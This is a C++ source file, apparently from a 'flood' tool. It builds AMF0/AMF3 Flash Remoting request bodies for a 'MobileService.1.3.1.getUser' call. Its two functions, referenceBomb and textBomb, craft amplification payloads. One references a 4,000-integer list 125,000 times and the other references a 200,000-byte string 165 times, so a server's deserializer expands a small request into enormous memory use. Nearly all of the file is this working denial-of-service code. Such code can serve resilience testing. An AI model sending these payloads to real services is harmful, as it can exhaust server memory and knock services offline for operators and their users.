#include "tools/flood/Bombs.h"

#include <cstdint>

namespace flood {
namespace {

constexpr std::string_view CALL = "MobileService.1.3.1.getUser";
constexpr char AMF0_STRICT_ARRAY = 0x0A;
constexpr char AMF0_TO_AMF3 = 0x11;
constexpr char NULL_MARKER = 0x01;
constexpr char INTEGER_MARKER = 0x04;
constexpr char TEXT_MARKER = 0x06;
constexpr char LIST_MARKER = 0x09;
/// The first list is object 0, the one inside it object 1; the first text is text 0.
constexpr std::string_view INNER_LIST = "\x09\x02";
constexpr std::string_view FIRST_TEXT = std::string_view("\x06\x00", 2);

constexpr int REFERENCED_INTEGERS = 4000;
constexpr int LIST_REFERENCES = 125'000;
constexpr std::size_t TEXT_SIZE = 200'000;
constexpr int TEXT_REFERENCES = 165;

void bigEndian(std::string& out, std::uint32_t number, int bytes) {
    for (int shift = (bytes - 1) * 8; shift >= 0; shift -= 8)
        out.push_back(static_cast<char>(number >> static_cast<unsigned>(shift) & 0xFFU));
}

void u29(std::string& out, std::uint32_t number) {
    if (number >= 0x200000U) {
        out.push_back(static_cast<char>(0x80U | number >> 22U));
        out.push_back(static_cast<char>(0x80U | (number >> 15U & 0x7FU)));
        out.push_back(static_cast<char>(0x80U | (number >> 8U & 0x7FU)));
        out.push_back(static_cast<char>(number & 0xFFU));
        return;
    }
    for (int shift = number >= 0x4000U ? 14 : number >= 0x80U ? 7 : 0; shift > 0; shift -= 7)
        out.push_back(static_cast<char>(0x80U | (number >> static_cast<unsigned>(shift) & 0x7FU)));
    out.push_back(static_cast<char>(number & 0x7FU));
}

/// A dense list of `count` items, whose items follow.
void listHeader(std::string& out, std::size_t count) {
    out.push_back(LIST_MARKER);
    u29(out, static_cast<std::uint32_t>(count << 1U | 1U));
    out.push_back(NULL_MARKER);
}

/// Version 3, no headers, one message with the value as its one argument.
std::string call(const std::string& argument) {
    std::string out("\x00\x03\x00\x00\x00\x01", 6);
    bigEndian(out, CALL.size(), 2);
    out += CALL;
    out += std::string("\x00\x02/1", 4);
    bigEndian(out, static_cast<std::uint32_t>(argument.size() + 6), 4);
    out.push_back(AMF0_STRICT_ARRAY);
    bigEndian(out, 1, 4);
    out.push_back(AMF0_TO_AMF3);
    return out + argument;
}

} // namespace

std::string referenceBomb() {
    std::string value;
    listHeader(value, LIST_REFERENCES + 1);
    listHeader(value, REFERENCED_INTEGERS);
    for (int item = 0; item < REFERENCED_INTEGERS; ++item)
        value += {INTEGER_MARKER, 0x05};
    for (int item = 0; item < LIST_REFERENCES; ++item)
        value += INNER_LIST;
    return call(value);
}

std::string textBomb() {
    std::string value;
    listHeader(value, TEXT_REFERENCES + 1);
    value.push_back(TEXT_MARKER);
    u29(value, static_cast<std::uint32_t>(TEXT_SIZE << 1U | 1U));
    value.append(TEXT_SIZE, 'x');
    for (int item = 0; item < TEXT_REFERENCES; ++item)
        value += FIRST_TEXT;
    return call(value);
}

} // namespace flood
